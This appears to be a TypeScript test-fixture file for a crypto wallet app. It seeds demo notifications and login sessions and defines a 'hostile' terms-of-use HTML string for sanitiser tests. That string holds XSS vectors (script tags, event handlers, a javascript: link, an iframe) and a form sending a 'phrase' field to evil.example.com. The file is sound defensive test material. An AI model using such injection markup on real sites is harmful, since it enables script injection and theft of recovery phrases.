// The demo account's notifications and login sessions, and the hostile legal document of the
// document journeys.
import type { ConnectData, NetworkData } from './backend/state';
import type { NotificationFixture } from './backend/fixtures';

/** How many notifications the demo account has: a full page of 20, then 19. */
export const DEMO_NOTIFICATION_COUNT = 39;

/** The demo account's notifications, newest first. The 20th and 21st share one millisecond, so the
 *  first page ends inside it. Every third is unread. */
export function demoNotifications(nowMs = Date.now()): NotificationFixture[] {
  const out: NotificationFixture[] = [];
  let ts = nowMs - 60_000;
  for (let i = DEMO_NOTIFICATION_COUNT; i >= 1; i--) {
    const n = String(i).padStart(2, '0');
    // entries 20 and 19 (the 20th and 21st newest) share their millisecond
    if (i !== 19) ts -= 3_600_000;
    out.push({
      _id: `demo-note-${n}`,
      title: { en: `Reward paid #${n}`, ru: `Награда выплачена #${n}` },
      text: { en: 'You received :amount :symbol', ru: 'Вы получили :amount :symbol' },
      args: { amount: i, symbol: 'ORV' },
      ts: new Date(ts).toISOString(),
      new: i % 3 === 0,
    });
  }
  return out;
}

export interface SessionOptions {
  /** The site of the session; absent when not given. */
  service?: string;
  ip?: string;
  address?: string;
  createdAt?: string;
}

let sessionCount = 0;

/** Adds a login session of an account at the Connect service; returns its id. */
export function seedSession(connect: ConnectData, account: string, options: SessionOptions = {}): string {
  const _id = `session-${++sessionCount}-${Date.now().toString(36)}`;
  const session = {
    _id,
    token: _id,
    service: options.service as string,
    ip: options.ip ?? '203.0.113.24',
    browser: {
      client: { name: 'Chrome', version: '126.0', engine: 'Blink' },
      os: { name: 'Linux', version: '6.1' },
    },
    address: options.address ?? 'Berlin, Germany',
    account,
    created_at: options.createdAt ?? new Date().toISOString(),
  };
  if (options.service === undefined) delete (session as { service?: string }).service;
  connect.sessions.push(session);
  return _id;
}

/** A legal document that tries every active trick: scripts, handlers, styles, forms, frames and
 *  insecure images. */
export const HOSTILE_DOCUMENT =
  '<h1 onclick="window.__hacked=1">Terms of use</h1>' +
  '<style>body{display:none}</style>' +
  '<p style="color:red">Keep your phrase safe.</p>' +
  '<script>window.__hacked=1</script>' +
  '<img src="x" onerror="window.__hacked=1">' +
  '<img src="http://insecure.example.com/a.png">' +
  '<form action="https://evil.example.com"><input name="phrase"><button>Send</button></form>' +
  '<iframe src="https://evil.example.com"></iframe>' +
  '<a href="javascript:window.__hacked=1">bad link</a> ' +
  '<a href="https://orvane.io/terms">full terms</a>';

/** Switches a network's legal document to other markup (the default back with `undefined`). */
export function setLegalDocument(
  data: NetworkData,
  doc: 'privacy_policy' | 'terms_of_use',
  html: string | undefined,
): void {
  if (html === undefined) delete data.documents[doc];
  else data.documents[doc] = html;
}

/** The demo account's notifications and one login session. */
export function seedSettings(data: NetworkData, connect: ConnectData, demoAddress: string): void {
  data.notifications.set(demoAddress, demoNotifications());
  seedSession(connect, demoAddress, { service: 'https://explorer.orvane.io' });
}
